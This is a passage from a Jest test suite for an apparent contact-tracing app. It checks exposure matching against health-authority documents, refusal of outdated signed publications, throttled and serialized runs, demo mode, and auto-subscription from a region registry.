    expect(await rerun()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // The next publication, without the case.
    publishSigned(THIRD, secret, url, NOW - HOUR / 2);
    // The case is gone from the newer document, so day 3 falls back to 0. The accepted time is now
    // NOW less 30 minutes.
    expect(await rerun()).toEqual(binsWith({ 0: 0, 3: 0 }));
    // The first one served again: signed, but older than the one accepted since.
    publishSigned(FIRST, secret, url, NOW - HOUR);
    // Published 60 minutes ago against 30 for the last one accepted, so it is refused although its
    // signature holds. With no other authority, every day is unknown.
    expect(await rerun()).toEqual(NO_EXPOSURE);
    expect(await readAuthorityOutcomes()).toEqual([
      expect.objectContaining({ url, ok: false, reason: 'outdated' }),
    ]);
    // Nothing remembered on this phone, but published longer ago than the setting allows.
    await AsyncStorage.removeItem('PUBLICATION_TIMES');
    // 0.25 hours are 15 minutes, and the document still served is 60 minutes old. With the
    // remembered time removed, only the age limit can refuse it.
    mockSettings.documentMaxAgeHours = 0.25;
    expect(await rerun()).toEqual(NO_EXPOSURE);
    expect(await readAuthorityOutcomes()).toEqual([
      expect.objectContaining({ url, ok: false, reason: 'outdated' }),
    ]);
    // The same document passes with a limit of 2 hours. The refusal before it noted no publication
    // time, so nothing else stands against it.
    mockSettings.documentMaxAgeHours = 2;
    expect(await rerun()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // Dated a year ahead by mistake: taken, but it does not hold back the next, rightly dated one.
    publishSigned(THIRD, secret, url, NOW + 365 * 24 * HOUR);
    // The time noted is the earlier of the publication time and the phone's clock, so NOW and not
    // a year from now.
    expect(await rerun()).toEqual(binsWith({ 0: 0, 3: 0 }));
    publishSigned(FIRST, secret, url, NOW);
    // Published at NOW, equal to the time noted; only an older document is refused, so this one is
    // taken. Had the date a year ahead been noted, it would have been refused.
    expect(await rerun()).toEqual(binsWith({ 0: 0, 3: 300000 }));
  });

  test('a large document is read in full and matched', async () => {
    const far = at({ latitude: 18.6, longitude: -72.3 }, DAY0 - HOUR);
    // The only matching point stands last, after 250,000 that match nothing, so the exposure is
    // found only if the document is read to its end.
    const points = [...new Array<typeof far>(250_000).fill(far), at(B, DAY3 - HOUR)];
    server.set({ '/large.json': { body: JSON.stringify({ concern_points: points }) } });
    await subscribe(server.url('/large.json'));
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    expect(await readAuthorityOutcomes()).toEqual([
      expect.objectContaining({ ok: true, points: 250_001 }),
    ]);
  });
});

describe('runs never overlap', () => {
  /**
   * A document that answers the first request after `delayMs`, later ones at
   * once, each with `body()` as it was when asked for.
   */
  function slow(path: string, delayMs: number, body: () => unknown) {
    let asked = 0;
    server.set({
      [path]: (_req, res) => {
        // The text is fixed when the request comes in, before the delay, so a document changed in
        // the meantime does not reach an answer already under way.
        const text = JSON.stringify(body());
        asked++;
        // Only the first request is held back. A later run would therefore finish before the first
        // one if the two were allowed to overlap.
        setTimeout(
          () => {
            res.writeHead(200, { 'content-type': 'application/json' });
            res.end(text);
          },
          asked === 1 ? delayMs : 0,
        );
      },
    });
    return server.url(path);
  }

  // If the calls did not wait for each other, all three would look at LAST_CHECKED before any had
  // finished, pass the throttle and download the same document.
  test('runs started while one is under way wait for it and download nothing twice', async () => {
    const url = slow('/slow.json', 300, () => FIRST);
    await subscribe(url);
    const before = server.requests.length;
    // The background task, the main screen's focus and a second focus, at once.
    const runs = [checkIntersect(), checkIntersect(), checkIntersect()];
    const results = await Promise.all(runs);
    expect(results[0]).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // The run after it is held back by the throttle, as the first one finished.
    expect(results[1]).toBeNull();
    expect(results[2]).toBeNull();
    // The document is unsigned, so one download is exactly one request.
    expect(server.requests.length - before).toBe(1);
    expect(await stored(CROSSED_PATHS)).toEqual(binsWith({ 0: 0, 3: 300000 }));
  });

  test('an older, slower run never stores over a newer one', async () => {
    // The authority publishes a case while the first run is under way.
    let published: object = THIRD;
    const url = slow('/changing.json', 400, () => published);
    await subscribe(url);
    const older = checkIntersect();
    // Gives the first run time to send its request, so its answer is fixed without the case. At 50
    // of 400 ms it is still waiting when the document changes.
    await new Promise((resolve) => setTimeout(resolve, 50));
    published = { ...THIRD, concern_points: FIRST.concern_points };
    // The chooser resets the throttle and starts a run.
    await lastCheck.write(0);
    // Waits behind the older run. If the finishing time of that run took the place of the reset,
    // this call would be throttled and give null instead of bins.
    const newer = checkIntersect();
    // The older run reports what it was served, a document without cases, so its own result is 0
    // on day 3.
    expect(await older).toEqual(binsWith({ 0: 0, 3: 0 }));
    expect(await newer).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // The newer result is the one that stays, although both runs wrote to the same key.
    expect(await stored(CROSSED_PATHS)).toEqual(binsWith({ 0: 0, 3: 300000 }));
    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
  });
});

describe('demo mode', () => {
  // Traced: 0.99 gives 49.5 - 20 = 29.5, so 29 minutes. 0.41 gives 0.5, rounded down to 0, and the
  // second draw of 0.5 keeps it. 0.1 gives -15, raised to 0, and 0.29 turns it into -1. A second
  // draw of exactly 0.3 is not below the limit and leaves 0.
  test.each([
    // 50 r - 20 rounded down, at least 0, in whole minutes; a 0 becomes -1 when a second draw is below 0.3.
    [[0.99], 29 * MINUTE],
    [[0.42], 1 * MINUTE],
    [[0.41, 0.5], 0],
    [[0.1, 0.29], -1],
    [[0.0, 0.3], 0],
  ])('draws %p give %p', async (draws, value) => {
    const random = jest.spyOn(Math, 'random');
    // Queues the draws for 14 days in the order they are used. A case with one draw has none to
    // spare: a second draw on a day above 0 would use up the queue early and bring in real random
    // numbers.
    for (let day = 0; day < 14; day++) for (const r of draws) random.mockReturnValueOnce(r);
    await enableDebugMode();
    const bins = new Array(14).fill(value);
    expect(await stored(CROSSED_PATHS)).toEqual(bins);
    expect(await AsyncStorage.getItem(DEBUG_MODE)).toBe('true');
    expect(logs).toHaveBeenCalledWith(JSON.stringify(bins));
  });

  test('switching on starts no run, keeps LAST_CHECKED and notifies nobody', async () => {
    // A time so long ago that a run would be due, so the absence of requests is not the throttle's
    // doing.
    await AsyncStorage.setItem(LAST_CHECKED, '12345');
    await subscribe(server.url('/first.json'));
    const before = server.requests.length;
    await enableDebugMode();
    const bins = (await stored(CROSSED_PATHS)) as number[];
    expect(bins).toHaveLength(14);
    // The draw stays below 1, so 50 r - 20 stays below 30 and the highest value is 29 minutes.
    expect(bins.every((v) => v === -1 || (v % MINUTE === 0 && v >= 0 && v <= 29 * MINUTE))).toBe(
      true,
    );
    expect(server.requests.length).toBe(before);
    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe('12345');
    expect(showNotification).not.toHaveBeenCalled();
  });

  test('off within 6 hours of the last run: 14 zeros stay, the run is skipped', async () => {
    await AsyncStorage.setItem(LAST_CHECKED, String(NOW - HOUR));
    await subscribe(server.url('/first.json'));
    await enableDebugMode();
    // Switching off writes the zeros and then tries a run, whose result it hands on; an hour after
    // the last run that is null.
    expect(await disableDebugMode()).toBeNull();
    expect(await stored(CROSSED_PATHS)).toEqual(new Array(14).fill(0));
    expect(await AsyncStorage.getItem(DEBUG_MODE)).toBe('false');
    expect(logged('[intersect] skipped')).toBe(true);
  });

  test('off with the throttle clear: the run replaces the zeros with real bins', async () => {
    // Nothing has set LAST_CHECKED here, and switching demo mode on does not do so either, so the
    // run after switching off is allowed.
    await subscribe(server.url('/first.json'));
    await enableDebugMode();
    await disableDebugMode();
    expect(await stored(CROSSED_PATHS)).toEqual(binsWith({ 0: 0, 3: 300000 }));
  });
});

describe('against the demo authority server', () => {
  const demo = withDemoServer();

  test('walking the demo trail for the last hours is an exposure; the other authorities add none', async () => {
    // Back to the real clock before the log is made, so that its points lie in the hours that have
    // really just passed and not before the fixed NOW.
    jest.useRealTimers();
    await AsyncStorage.setItem(LOCATION_DATA, JSON.stringify(demoTrailOfLastHours(Date.now(), 6)));
    await subscribe(
      `${demo.origin}/authorities/demo-trail.json`,
      `${demo.origin}/authorities/demo-city.json`,
      `${demo.origin}/authorities/demo-region.json`,
    );
    const bins = (await checkIntersect()) as number[];
    // Only the presence of an exposure is checked: the real time of day decides how the 6 hours
    // fall on the days.
    expect(bins.some((v) => v > 0)).toBe(true);
    expect(await stored(AUTHORITY_NEWS)).toEqual([
      { name: 'Veltra Demo Health Authority', news_url: `${demo.origin}/news/demo-trail/` },
      { name: 'Veltra Demo City Health Department', news_url: `${demo.origin}/news/demo-city/` },
      { name: 'Veltra Demo Northern Region', news_url: `${demo.origin}/news/demo-region/` },
    ]);
    expect(showNotification).toHaveBeenCalledTimes(1);

    // Only the trail's authority accounts for it.
    await AsyncStorage.setItem(LAST_CHECKED, '0');
    await subscribe(
      `${demo.origin}/authorities/demo-city.json`,
      `${demo.origin}/authorities/demo-region.json`,
    );
    // The log is unchanged and the trail's authority is gone from the list, so an exposure here
    // would have come from one of the other two.
    expect(((await checkIntersect()) as number[]).some((v) => v > 0)).toBe(false);
  });
});

describe('the auto-subscription before the downloads', () => {
  // One region whose area holds the log's places, served beside its document.
  const REGISTRY = () => `
Authorities:
  - Region:
      - url: ${server.url('/first.json')}
      - bounds: { ne: { latitude: 19, longitude: -72 }, sw: { latitude: 18, longitude: -73 } }
`;

  test.each([
    ['built in and switched on', true, 'true', true],
    ['built in, never switched on', true, null, false],
    ['switched on but not built in', false, 'true', false],
  ])(
    '%s: the run first follows the log (%s), then matches',
    async (_name, built, flag, follows) => {
      // The region reaches from 18 to 19 degrees of latitude and from -73 to -72 of longitude. The
      // log's points, at 18.5 to 18.53 and -72.3, lie inside it.
      server.set({ '/registry.yaml': { body: REGISTRY() } });
      // Set in every case, so only the built-in setting and the user's switch decide whether the
      // list is used.
      mockSettings.authoritiesListUrl = server.url('/registry.yaml');
      mockSettings.autoSubscription = built;
      if (flag !== null) await AsyncStorage.setItem(ENABLE_HCA_AUTO_SUBSCRIPTION, flag);
      const before = server.requests.length;
      const bins = await checkIntersect();
      const asked = server.requests.slice(before);
      if (follows) {
        // The list comes first and the region's document right after it: a subscription added by
        // this run is already used by it and does not wait for the next.
        expect(asked).toEqual(['/registry.yaml', '/first.json']);
        // The auto mark is what sets this record apart from those the other tests store.
        expect(await stored(AUTHORITY_SOURCE_SETTINGS)).toEqual([
          { key: 'Region', url: server.url('/first.json'), auto: true },
        ]);
        expect(bins).toEqual(binsWith({ 0: 0, 3: 5 * MINUTE }));
      } else {
        // Without the auto-subscription there is no subscription at all, so neither the list nor a
        // document is asked for.
        expect(asked).toEqual([]);
        expect(await stored(AUTHORITY_SOURCE_SETTINGS)).toBeNull();
      }
    },
  );
});
